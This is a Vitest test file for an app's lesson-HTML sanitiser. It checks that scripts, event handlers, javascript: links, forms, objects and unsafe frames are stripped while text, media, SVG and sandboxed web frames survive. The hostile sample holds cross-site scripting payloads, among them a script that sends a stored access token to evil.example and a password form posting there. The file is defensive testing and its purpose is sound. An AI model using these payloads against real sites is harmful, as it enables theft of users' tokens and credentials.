/*
 * Runs one hostile lesson through the sanitiser and inspects what is left, both as raw text and as
 * a parsed document. The sample mixes content that must survive with content that must go, often
 * within the same element, so the tests catch a rule that is too loose as well as one that is too
 * strict. The last test sanitises its own frame, because it needs the address of the running page.
 */
import { describe, expect, it } from "vitest";
import { sanitiseLessonHtml } from "./sanitise-html";

// A lesson as a hostile backend (or a tampered reply) might send it.
const HOSTILE = `
<h2 onclick="steal()">Lesson</h2>
<p>Text with <strong>bold</strong> and <a href="javascript:alert(document.cookie)">a trap</a>.</p>
<p><a href="https://example.org/more" onmouseover="steal()">read more</a> <a href="mailto:help@lumora.app">mail</a></p>
<script>fetch("https://evil.example/?t=" + localStorage.getItem("access_token"))</script>
<img src="https://cdn.example/diagram.jpg" onerror="steal()" alt="diagram">
<img src="javascript:steal()">
<svg width="20" height="20"><circle cx="10" cy="10" r="8" onload="steal()"/><script>steal()</script></svg>
<video src="https://cdn.example/clip.mp4" autoplay onplay="steal()"><source src="javascript:steal()"></video>
<audio src="https://cdn.example/tone.mp3"></audio>
<iframe src="https://elsewhere.example/page" title="Elsewhere"></iframe>
<iframe src="javascript:steal()"></iframe>
<iframe srcdoc="<script>parent.steal()</script>"></iframe>
<form action="https://evil.example"><input name="password"><button>Send</button></form>
<div style="position:fixed;inset:0" id="access_token">cover</div>
<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">
<base href="https://evil.example/">
`;

/**
 * Parsing the output lets the tests query the elements and attributes a browser would build from
 * it, rather than match strings.
 */
function parse(html: string): Document {
  return new DOMParser().parseFromString(`<body>${html}</body>`, "text/html");
}

describe("sanitiseLessonHtml", () => {
  // Sanitised once for the whole suite; the tests that share the result only read it.
  const safe = sanitiseLessonHtml(HOSTILE);
  const doc = parse(safe);

  it("removes scripts, event handler attributes, styles and javascript: URLs", () => {
    expect(doc.querySelectorAll("script, style, form, input, button, object, embed, base")).toHaveLength(0);
    // Gathers the attributes of every remaining element, so a handler left on a nested SVG node
    // would show up too.
    const attributes = [...doc.querySelectorAll("*")].flatMap((el) => [...el.attributes]);
    expect(attributes.filter((a) => a.name.startsWith("on"))).toEqual([]);
    expect(attributes.filter((a) => a.name === "style" || a.name === "srcdoc" || a.name === "id")).toEqual(
      [],
    );
    expect(safe).not.toMatch(/javascript:/i);
    // The sample has this text in a script body and in an `id`, so both the script's content and
    // the attribute must be gone.
    expect(safe).not.toContain("access_token");
  });

  it("keeps text structure, pictures, media and SVG", () => {
    expect(doc.querySelector("h2")?.textContent).toBe("Lesson");
    expect(doc.querySelector("strong")?.textContent).toBe("bold");
    expect(doc.querySelector("img")?.getAttribute("src")).toBe("https://cdn.example/diagram.jpg");
    expect(doc.querySelector("svg circle")).not.toBeNull();
    const video = doc.querySelector("video");
    expect(video?.getAttribute("src")).toBe("https://cdn.example/clip.mp4");
    // The sample has no `controls`; the sanitiser's hook adds it, and takes away the `autoplay`
    // that was there.
    expect(video?.hasAttribute("controls")).toBe(true);
    expect(video?.hasAttribute("autoplay")).toBe(false);
    expect(doc.querySelector("audio")?.getAttribute("src")).toBe("https://cdn.example/tone.mp3");
  });

  it("marks links to open outside the app and drops links that are not web or mail", () => {
    const links = [...doc.querySelectorAll("a")];
    // The null is the `javascript:` link: it loses its `href` but stays as an element, so its
    // words remain in the sentence.
    expect(links.map((a) => a.getAttribute("href"))).toEqual([
      null,
      "https://example.org/more",
      "mailto:help@lumora.app",
    ]);
    // Anchors without an `href` are left out, because the hook sets these attributes only on links
    // it keeps.
    for (const link of links.filter((a) => a.hasAttribute("href"))) {
      expect(link.getAttribute("target")).toBe("_blank");
      expect(link.getAttribute("rel")).toBe("noopener noreferrer");
    }
  });

  it("keeps web frames only, sandboxed and without a referrer", () => {
    const frames = [...doc.querySelectorAll("iframe")];
    // Three frames go in and one comes out. The `javascript:` address is not a web URL, and the
    // `srcdoc` frame has no `src`, so the hook removes both.
    expect(frames.map((f) => f.getAttribute("src"))).toEqual(["https://elsewhere.example/page"]);
    const sandbox = frames[0]?.getAttribute("sandbox") ?? "";
    expect(sandbox).toContain("allow-scripts");
    expect(frames[0]?.getAttribute("referrerpolicy")).toBe("no-referrer");
  });

  // Scripts together with the app's own origin would let the framed page reach its parent and lift
  // its sandbox.
  it("never lets a frame on the app's own origin keep that origin with scripts on", () => {
    // Built from the current location, so the frame matches the app's origin wherever the tests
    // run.
    const own = parse(sanitiseLessonHtml(`<iframe src="${window.location.origin}/"></iframe>`));
    const sandbox = own.querySelector("iframe")?.getAttribute("sandbox") ?? "";
    expect(sandbox).not.toContain("allow-same-origin");
  });
});
